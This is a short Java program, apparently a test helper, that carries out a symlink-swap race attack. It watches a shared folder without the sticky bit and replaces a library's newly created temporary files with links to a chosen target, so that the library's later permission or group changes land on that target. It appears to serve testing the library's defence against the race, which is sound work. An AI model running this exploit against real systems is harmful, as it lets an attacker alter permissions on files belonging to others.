package qorv.testing;

import java.io.IOException;
import java.nio.file.FileSystems;
import java.nio.file.Files;
import java.nio.file.Path;
import java.nio.file.Paths;
import java.nio.file.StandardCopyOption;
import java.nio.file.StandardWatchEventKinds;
import java.nio.file.WatchEvent;
import java.nio.file.WatchKey;
import java.nio.file.WatchService;
import java.util.concurrent.TimeUnit;

/**
 * The attacker's side of a race in a folder both users may write, without the sticky bit: each
 * time a temporary file of the library's writer appears there, it is renamed away and a link to
 * TARGET put in its place, so that what the writer then does to its file by name (a group, a
 * mode) lands on TARGET. Prints "watching" once ready, then runs until STOP exists and prints
 * "swapped N of M seen".
 * Usage: SwapRace FOLDER TARGET STOP
 */
public final class SwapRace {
    private SwapRace() {
    }

    public static void main(String[] args) throws Exception {
        Path folder = Paths.get(args[0]);
        Path target = Paths.get(args[1]);
        Path stop = Paths.get(args[2]);
        long seen = 0;
        long swapped = 0;
        try (WatchService watch = FileSystems.getDefault().newWatchService()) {
            folder.register(watch, StandardWatchEventKinds.ENTRY_CREATE);
            System.out.println("watching");
            System.out.flush();
            while (!Files.exists(stop)) {
                WatchKey key = watch.poll(100, TimeUnit.MILLISECONDS);
                if (key == null) {
                    continue;
                }
                for (WatchEvent<?> event : key.pollEvents()) {
                    Object name = event.context();
                    if (name instanceof Path && name.toString().startsWith(".javaTQ640-")) {
                        seen++;
                        try {
                            Files.move(folder.resolve((Path) name), folder.resolve("taken"), StandardCopyOption.REPLACE_EXISTING);
                            Files.createSymbolicLink(folder.resolve((Path) name), target);
                            swapped++;
                        } catch (IOException e) {
                            // renamed over already, or gone: the next one
                        }
                    }
                }
                key.reset();
            }
        }
        System.out.println("swapped " + swapped + " of " + seen + " seen");
    }
}
